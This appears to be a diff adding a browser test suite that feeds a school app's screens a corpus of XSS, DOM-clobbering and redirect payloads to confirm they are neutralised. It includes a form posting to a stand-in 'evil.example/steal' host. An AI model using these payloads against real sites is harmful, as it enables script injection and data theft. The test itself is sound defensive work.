@@ -1,0 +1,506 @@
+import type { Page, Request } from "playwright-core";
+import { describe, expect, test } from "vitest";
+import type { EndpointName } from "../../src/core/endpoints";
+import { demo, openApp, schoolUrl, signIn, usePhone } from "./browser";
+
+/**
+ * Hostile markup in every field a screen shows from the school. Each payload would call the
+ * trap `pwned()` (or a dialog) if any of it ran, would move the app to another origin, or would
+ * need the page's policy to stop it. After each placement every control of the screen is tapped;
+ * at the end of each screen's run the header and the menu must still answer.
+ */
+
+const phone = usePhone();
+
+const EVIL = "https://evil.example";
+
+/** The corpus: one hostile piece of markup each. */
+const vectors: readonly string[] = [
+  // Scripts and handlers of every kind.
+  `<script>pwned()</script>`,
+  `<img src="x" onerror="pwned()">`,
+  `<svg onload="pwned()"></svg>`,
+  `<body onload="pwned()">`,
+  `<input autofocus onfocus="pwned()">`,
+  `<details open ontoggle="pwned()"><summary>t</summary></details>`,
+  `<video><source onerror="pwned()"></video>`,
+  `<div onpointerdown="pwned()" onmouseover="pwned()" onclick="pwned()">handlers</div>`,
+  `<style>@keyframes k{from{opacity:1}}</style><div style="animation:k 1ms" onanimationstart="pwned()" onanimationend="pwned()">anim</div>`,
+  `<marquee onstart="pwned()">m</marquee>`,
+  `<button onclick="window['pw'+'ned']()">concat</button>`,
+  // Script addresses in every address attribute.
+  `<a href="javascript:pwned()">j</a>`,
+  `<a href=" JaVaScRiPt:pwned()">case</a>`,
+  `<a href="java&#x09;script:pwned()">tab</a>`,
+  `<a href="javascript&colon;pwned()">colon</a>`,
+  `<a href="data:text/html,&lt;script&gt;pwned()&lt;/script&gt;">data</a>`,
+  `<a href="vbscript:pwned()">vb</a>`,
+  `<iframe src="javascript:pwned()"></iframe>`,
+  `<iframe srcdoc="&lt;script&gt;parent.pwned()&lt;/script&gt;"></iframe>`,
+  `<form action="javascript:pwned()"><button>action</button></form>`,
+  `<form><button formaction="javascript:pwned()">formaction</button></form>`,
+  `<form><input type="submit" formaction="data:text/html,x" value="data formaction"></form>`,
+  `<object data="javascript:pwned()"></object><embed src="javascript:pwned()">`,
+  `<svg><a xlink:href="javascript:pwned()"><text y="20">xlink</text></a></svg>`,
+  `<svg><a href="javascript:pwned()"><text y="20">svg href</text></a></svg>`,
+  `<img usemap="#vm" src="x" width="20" height="20"><map name="vm"><area shape="default" href="javascript:pwned()"></map>`,
+  // Namespace confusion and mutation classics.
+  `<svg><script>pwned()</script></svg>`,
+  `<svg><animate onbegin="pwned()" attributeName="x" dur="1s"></animate></svg>`,
+  `<svg><a><animate attributeName="href" values="javascript:pwned()"></animate><text y="20">anim href</text></a></svg>`,
+  `<svg><foreignObject><img src="x" onerror="pwned()"></foreignObject></svg>`,
+  `<math><mtext><table><mglyph><style><img src="x" onerror="pwned()">`,
+  `<math href="javascript:pwned()">math link</math>`,
+  `<svg></p><style><a id="</style><img src=1 onerror=pwned()>">`,
+  `<noscript><p title="</noscript><img src=x onerror=pwned()>"></noscript>`,
+  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=pwned()>`,
+  `<template><img src="x" onerror="pwned()"></template>`,
+  `"><img src=x onerror=pwned()>`,
+  `</textarea></title></style><script>pwned()</script>`,
+  // Clobbering the document and the window.
+  `<img name="getElementById" src="x"><form name="querySelector"></form><img id="body">`,
+  `<form id="cookie"></form><img name="location" src="x"><a id="defaultView" href="#">dv</a>`,
+  `<a id="pwnedFlag" href="#">flag</a><form name="localStorage"></form><div id="settings"></div>`,
+  // Taking the app away.
+  `<base href="${EVIL}/">`,
+  `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
+  `<link rel="stylesheet" href="${EVIL}/sheet.css">`,
+  `<style>@import url(${EVIL}/import.css);</style>`,
+  `<div style="position:fixed;inset:0;z-index:2147483647;background:rgb(200,0,0)">cover</div>`,
+  `<style>header,nav{display:none!important}.app-header{visibility:hidden}</style>`,
+  `<form action="${EVIL}/steal" method="post"><input name="q" value="1"><button>send away</button></form>`,
+  `<a href="#/signout">hash out</a><img usemap="#hm" src="x" width="20" height="20"><map name="hm"><area shape="default" href="#/signout"></map>`,
+  `<a href="${EVIL}/away" target="_top">top</a>`,
+  // Calls the bridge must refuse.
+  `<a data-call-click='{"handler":{"calls":[{"name":"signout","args":[]}]}}' href="#">forged</a>`,
+  `<a href="#" onclick="a(b())">nested</a>`,
+  `<a href="#" onclick="this.form.submit()">form submit</a>`,
+  `<a href="#" onclick="constructor.constructor('pwned()')()">constructor</a>`,
+  `<a href="#" onclick="constructor('pwned()')()">constructor 2</a>`,
+  `<a href="#" onclick="__proto__.pwned()">proto</a>`,
+  `<a href="#" onclick="pwned()">unknown operation</a>`,
+  `<a href="#" onclick="toString()">inherited</a>`,
+];
+
+/** Values a screen may put into an address or a file name rather than into markup. */
+const addresses: readonly string[] = [
+  "javascript:pwned()",
+  " javascript:pwned()",
+  "data:text/html,<script>pwned()</script>",
+  "vbscript:pwned()",
+  "#/signout",
+  `${EVIL}/file`,
+  "../../index.html",
+];
+
+const corpus = [...vectors, ...addresses];
+
+/** Sets a trap for what would run, and a record of policy reports and navigations. */
+async function arm(page: Page) {
+  await page.addInitScript(() => {
+    const sprung: string[] = [];
+    const record = (what: string) => () => {
+      sprung.push(what);
+    };
+    Object.assign(window, {
+      sprung,
+      pwned: record("pwned"),
+      alert: record("alert"),
+      confirm: record("confirm"),
+      prompt: record("prompt"),
+      print: record("print"),
+      policyReports: [] as string[],
+      handedOut: [] as string[],
+    });
+    window.open = (address) => {
+      (window as unknown as { handedOut: string[] }).handedOut.push(String(address));
+      return null;
+    };
+    document.addEventListener("securitypolicyviolation", (event) =>
+      (window as unknown as { policyReports: string[] }).policyReports.push(
+        `${event.violatedDirective} ${event.blockedURI}`,
+      ),
+    );
+  });
+  const outside: string[] = [];
+  page.on("dialog", (dialog) => {
+    outside.push(`dialog ${dialog.message()}`);
+    void dialog.dismiss();
+  });
+  page.on("framenavigated", (frame) => {
+    if (frame === page.mainFrame() && !frame.url().startsWith(new URL(page.url()).origin))
+      outside.push(`navigated to ${frame.url()}`);
+  });
+  // Pictures may come from any web address the school names; nothing else may leave.
+  await page.route(`${EVIL}/**`, (route) => {
+    if (route.request().resourceType() !== "image")
+      outside.push(`asked ${route.request().resourceType()} ${route.request().url()}`);
+    return route.abort();
+  });
+  return outside;
+}
+
+const pathOf = (url: string) => new URL(url).pathname.slice(1);
+
+/** Waits for every first request to the endpoints to end. */
+function requestsEnded(page: Page, names: readonly string[]) {
+  const waiting = new Map(
+    names.map((name) => {
+      let resolve: () => void = () => {};
+      const promise = new Promise<void>((done) => {
+        resolve = done;
+      });
+      return [name, { promise, resolve }] as const;
+    }),
+  );
+  const ended = (request: Request) => {
+    if (!request.url().startsWith(schoolUrl())) return;
+    waiting.get(pathOf(request.url()))?.resolve();
+  };
+  page.on("requestfinished", ended);
+  page.on("requestfailed", ended);
+  return async () => {
+    await Promise.all([...waiting.values()].map((waiter) => waiter.promise));
+    page.off("requestfinished", ended);
+    page.off("requestfailed", ended);
+  };
+}
+
+const go = (page: Page, address: string) =>
+  page.evaluate((hash) => {
+    location.hash = hash;
+  }, `#/${address}`);
+
+const NEUTRAL = "enquiry2";
+
+/**
+ * Taps every control of the shown screen, then reports what a payload managed: a sprung trap,
+ * a policy report, a handler, script or address left in the live page, or a move of the app.
+ */
+async function tapAndInspect(page: Page) {
+  return page.evaluate(async () => {
+    const root = document.querySelector(".screen");
+    const found: string[] = [];
+    if (!root) return ["no screen"];
+    const screenHash = location.hash;
+    const hadSession = localStorage.getItem("stuid") !== null;
+    for (const element of Array.from(document.querySelectorAll("*"))) {
+      for (const attribute of Array.from(element.attributes)) {
+        const name = attribute.name.toLowerCase();
+        if (name.startsWith("on")) found.push(`handler ${name} on ${element.localName}`);
+        if (
+          /(?:^|:)(?:href|src|action|formaction|data)$/.test(name) &&
+          /^(?:javascript|vbscript|data:text\/html)/i.test(
+            attribute.value.replace(/[\s\p{Cc}]/gu, ""),
+          )
+        )
+          found.push(`address ${name}=${attribute.value} on ${element.localName}`);
+      }
+    }
+    for (const tag of ["script", "base", "meta", "link", "object", "embed"]) {
+      for (const element of Array.from(root.querySelectorAll(tag)))
+        found.push(`element ${tag}: ${element.outerHTML.slice(0, 80)}`);
+    }
+    for (const frame of Array.from(root.querySelectorAll("iframe"))) {
+      if (frame.hasAttribute("srcdoc")) found.push("a frame with srcdoc");
+      if (!frame.getAttribute("sandbox")) found.push("a frame without sandbox");
+    }
+    // What the school filled: its areas, or the screen's content; the app's own tiles lead on.
+    const area = root.querySelector("#msg") ?? root.querySelector(".content");
+    const controls = area
+      ? area.querySelectorAll("a, area, button, input, summary, [data-call-click]")
+      : [];
+    for (const control of Array.from(controls)) {
+      // The app's own tiles and month moves lead on or redraw; what a redraw took away is gone.
+      if (control.closest("header, nav, .tile, .month-move") || !control.isConnected) continue;
+      control.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
+      control.dispatchEvent(new FocusEvent("focusin", { bubbles: true }));
+    }
+    await new Promise((done) => requestAnimationFrame(() => setTimeout(done, 0)));
+    const state = window as unknown as { sprung: string[]; policyReports: string[] };
+    found.push(...state.sprung.splice(0).map((what) => `sprung ${what}`));
+    found.push(...state.policyReports.splice(0).map((what) => `policy report ${what}`));
+    if (location.hash.split("?")[0] !== screenHash.split("?")[0])
+      found.push(`moved to ${location.hash}`);
+    if (hadSession && localStorage.getItem("stuid") === null) found.push("signed out");
+    return found;
+  });
+}
+
+/** The header and the menu of a screen with a side menu still answer, and nothing covers them. */
+async function expectUsable(page: Page, label: string) {
+  // A question the app itself asked on a tap (a fee month to choose) is answered first.
+  const shown = page.locator("[role=alertdialog]:visible");
+  for (let answered = 0; answered < 10 && (await shown.count()) > 0; answered++)
+    await shown.last().getByRole("button", { name: "OK" }).click();
+  // So is each pop-up the taps opened (all at once, as no parent could), by its own button.
+  const popups = page.getByRole("dialog", { name: "Pop-up" });
+  for (let closed = 0; closed < 100 && (await popups.count()) > 0; closed++)
+    await popups.last().getByRole("button", { name: "Close" }).first().dispatchEvent("click");
+  const menu = page.getByRole("button", { name: "Menu" });
+  expect(await page.locator("header.app-header").isVisible(), label).toBe(true);
+  const onTop = await menu.evaluate((button) => {
+    const box = button.getBoundingClientRect();
+    const top = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
+    return top !== null && button.contains(top) ? "the menu button" : top?.outerHTML.slice(0, 200);
+  });
+  expect(onTop, label).toBe("the menu button");
+  await menu.click();
+  await expect
+    .poll(() => menu.getAttribute("aria-expanded"))
+    .toBe("true")
+    .catch((error: Error) => {
+      throw new Error(`${label}: the menu did not open`, { cause: error });
+    });
+  expect(await page.getByRole("navigation", { name: "Menu" }).isVisible(), label).toBe(true);
+  await menu.click();
+  await expect.poll(() => menu.getAttribute("aria-expanded")).toBe("false");
+}
+
+interface Placement {
+  screen: string;
+  /** The bodies the school gives, by endpoint. */
+  replies: Partial<Record<EndpointName, string>>;
+  label: string;
+}
+
+let placements = 0;
+
+/** Places the replies on their screen and returns what any payload managed there. */
+async function place(page: Page, placement: Placement, outside: string[]): Promise<string[]> {
+  for (const [endpoint, body] of Object.entries(placement.replies))
+    await demo("faults", { endpoint, body });
+  const ended = requestsEnded(page, Object.keys(placement.replies));
+  // An address of its own for each placement opens the screen afresh; the screens ignore it.
+  await go(page, `${placement.screen}?placement=${++placements}`);
+  await ended();
+  await page.evaluate(
+    () => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))),
+  );
+  const found = await tapAndInspect(page);
+  found.push(...outside.splice(0));
+  return found.map((what) => `${placement.label}: ${what}`);
+}
+
+/** Every vector in its own block, the ones that swallow what follows last. */
+const joined = (list: readonly string[]) =>
+  list.map((vector, index) => `<div class="vector" data-v="${index}">${vector}</div>`).join("\n");
+
+const fragmentScreens: [screen: string, endpoint: EndpointName][] = [
+  ["academic_notes", "academic_notes_api.php"],
+  ["academic_video", "academic_video_api.php"],
+  ["live_class", "live_class_api.php"],
+  ["online_exam", "online_exam_api.php"],
+  ["syllabus", "syllabus_api.php"],
+  ["circular", "circular_api.php"],
+  ["daily_timetable", "daily_timetable_api.php"],
+  ["exam", "exam_timetable_api.php"],
+  ["result", "exam_result_api.php"],
+  ["gallery", "exam_gallery_api.php"],
+  ["video", "exam_video_api.php"],
+  ["apply_leave", "leave_reply_api.php"],
+  ["feedback", "feedback_reply_api.php"],
+  ["homework", "homework_api_new.php"],
+  ["fees", "exam_fee_api.php"],
+];
+
+/** Screens whose fragments take each vector alone, one placement each: one per set of operations. */
+const oneByOne = new Set(["academic_video", "online_exam", "circular", "fees"]);
+
+/** Record screens: how many fields each shows. */
+const recordScreens: [screen: string, endpoint: EndpointName, fields: number][] = [
+  ["dashboard", "dashboard_api.php", 20],
+  ["attendance", "attendance_api.php", 5],
+  ["fees", "exam_fee_amt_api.php", 4],
+  ["transport", "transport_locationapi.php", 5],
+];
+
+/** List screens and the members each item shows. */
+const listScreens: [screen: string, endpoint: EndpointName, members: string[]][] = [
+  ["index", "welcome_multi_api.php", ["stuid", "name"]],
+  ["contact", "contact_api.php", ["ctitle", "mobno", "img"]],
+  ["document", "document_api.php", ["dtype", "dstatus"]],
+  ["download", "download_split_api.php", ["ctitle", "download"]],
+  ["notes", "homework_api.php", ["csubject", "hdetails", "cdate"]],
+  ["calendar", "calender_api.php", ["calender", "cday", "cdate"]],
+];
+
+/** Month views and their feeds: every event named and addressed by a vector. */
+const feedScreens: [screen: string, endpoint: EndpointName][] = [
+  ["calendar", "calender_apixml.php"],
+  ["attendance", "attendance_apixml.php"],
+  ["homework", "homework_apixml.php"],
+];
+
+const xmlText = (text: string) =>
+  text.replaceAll("&", "&amp;").replaceAll("<", "&lt;").replaceAll(">", "&gt;");
+
+/** A feed of this month with one event a day for each text, named and addressed by it. */
+function feedOf(texts: readonly string[]): string {
+  const today = new Date();
+  const month = `${today.getFullYear()}-${today.getMonth() + 1}`;
+  const events = texts.map(
+    (text, index) =>
+      `<event><id>${index + 1}</id><name>${xmlText(text)}</name>` +
+      `<startdate>${month}-${(index % 28) + 1}</startdate><enddate>${month}-${(index % 28) + 1}</enddate>` +
+      `<starttime></starttime><endtime></endtime><color>#3a87ad</color><url>${xmlText(text)}</url></event>`,
+  );
+  return `<?xml version="1.0"?><monthly>${events.join("")}</monthly>`;
+}
+
+describe("hostile markup in every field the school fills", { timeout: 240_000 }, () => {
+  test("fragments: every vector together on each fragment screen, and alone on one of each kind", async () => {
+    const { page } = phone();
+    const outside = await arm(page);
+    await signIn(page);
+    const found: string[] = [];
+    for (const [screen, endpoint] of fragmentScreens) {
+      found.push(
+        ...(await place(
+          page,
+          { screen, replies: { [endpoint]: joined(vectors) }, label: screen },
+          outside,
+        )),
+      );
+      if (oneByOne.has(screen)) {
+        for (const [index, vector] of vectors.entries()) {
+          const label = `${screen} #${index}`;
+          found.push(
+            ...(await place(page, { screen, replies: { [endpoint]: vector }, label }, outside)),
+          );
+        }
+      }
+      await expectUsable(page, screen);
+    }
+    expect(found).toEqual([]);
+  });
+
+  test("records: each field of each record screen takes every vector in turn", async () => {
+    const { page } = phone();
+    const outside = await arm(page);
+    await signIn(page);
+    const found: string[] = [];
+    for (const [screen, endpoint, count] of recordScreens) {
+      for (let turn = 0; turn < corpus.length; turn++) {
+        const fields = Array.from(
+          { length: count },
+          (_, index) => corpus[(turn + index) % corpus.length] ?? "",
+        );
+        const label = `${screen} turn ${turn}`;
+        found.push(
+          ...(await place(
+            page,
+            { screen, replies: { [endpoint]: fields.join("~") }, label },
+            outside,
+          )),
+        );
+      }
+      await expectUsable(page, screen);
+    }
+    expect(found).toEqual([]);
+  });
+
+  test("lists and feeds: one item or event for each vector, in every member", async () => {
+    const { page } = phone();
+    const outside = await arm(page);
+    await signIn(page);
+    const found: string[] = [];
+    for (const [screen, endpoint, members] of listScreens) {
+      const items = corpus.map((vector) =>
+        Object.fromEntries(members.map((member) => [member, vector])),
+      );
+      found.push(
+        ...(await place(
+          page,
+          { screen, replies: { [endpoint]: JSON.stringify(items) }, label: screen },
+          outside,
+        )),
+      );
+      await expectUsable(page, screen);
+    }
+    for (const [screen, endpoint] of feedScreens) {
+      found.push(
+        ...(await place(
+          page,
+          { screen, replies: { [endpoint]: feedOf(corpus) }, label: `${screen} feed` },
+          outside,
+        )),
+      );
+      // Each event of the month is opened, as a tap on its day would.
+      const navigations: string[] = [];
+      const onNavigation = (frame: import("playwright-core").Frame) => {
+        if (frame === page.mainFrame()) navigations.push(frame.url());
+      };
+      page.on("framenavigated", onNavigation);
+      await page
+        .evaluate(() => {
+          // Each still on the page: a tap on a mark that a redraw has taken away would be none.
+          for (const element of Array.from(document.querySelectorAll("table a"))) {
+            if (element.isConnected)
+              element.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
+          }
+        })
+        .catch((error: Error) => {
+          // The page may replace its script context under a tap; what counts is where it is.
+          if (!/context was destroyed/.test(error.message)) throw error;
+        });
+      await page.waitForLoadState();
+      page.off("framenavigated", onNavigation);
+      const away = navigations.filter((url) => !url.includes(`#/${screen}?`));
+      found.push(...away.map((url) => `${screen} feed taps: moved to ${url}`));
+      expect(page.url(), screen).toContain(`#/${screen}?`);
+      found.push(...(await tapAndInspect(page)).map((what) => `${screen} feed taps: ${what}`));
+      found.push(...outside.splice(0));
+      await expectUsable(page, screen);
+    }
+    expect(found).toEqual([]);
+  });
+
+  test("the session's names: switch records carrying the vectors reach the header of home", async () => {
+    const { page } = phone();
+    const outside = await arm(page);
+    await signIn(page);
+    const found: string[] = [];
+    // The switch record: the name (11), class (2) and section (3) reach the header of every screen.
+    for (let turn = 0; turn < corpus.length; turn++) {
+      const fields = Array.from({ length: 14 }, (_, index) =>
+        [2, 3, 11].includes(index)
+          ? (corpus[(turn + index) % corpus.length] ?? "")
+          : `${1001 + (index === 0 ? 0 : index)}`,
+      );
+      await demo("faults", { endpoint: "switch_api.php", body: fields.join("~") });
+      await go(page, NEUTRAL);
+      await go(page, "switch?stuid=1001");
+      await page.waitForURL(/#\/index$/);
+      await page.getByRole("button", { name: "Menu" }).waitFor();
+      found.push(...(await tapAndInspect(page)).map((what) => `switch turn ${turn}: ${what}`));
+      found.push(...outside.splice(0));
+    }
+    await expectUsable(page, "index");
+    expect(found).toEqual([]);
+  });
+});
+
+test("the public screens take the vectors too", async () => {
+  const { page } = phone();
+  const outside = await arm(page);
+  await openApp(page, "login");
+  await page.getByRole("button", { name: "Login Into Your Account" }).waitFor();
+  const found: string[] = [];
+  for (const [screen, endpoint] of [
+    ["about", "aboutus_api.php"],
+    ["courses", "courses_api.php"],
+    ["contactus", "contactus_api.php"],
+    ["enquiry", "enquiry_student.php"],
+  ] as const) {
+    found.push(
+      ...(await place(
+        page,
+        { screen, replies: { [endpoint]: joined(vectors) }, label: screen },
+        outside,
+      )),
+    );
+    expect(await page.getByRole("navigation", { name: "School" }).isVisible()).toBe(true);
+  }
+  expect(found).toEqual([]);
+});
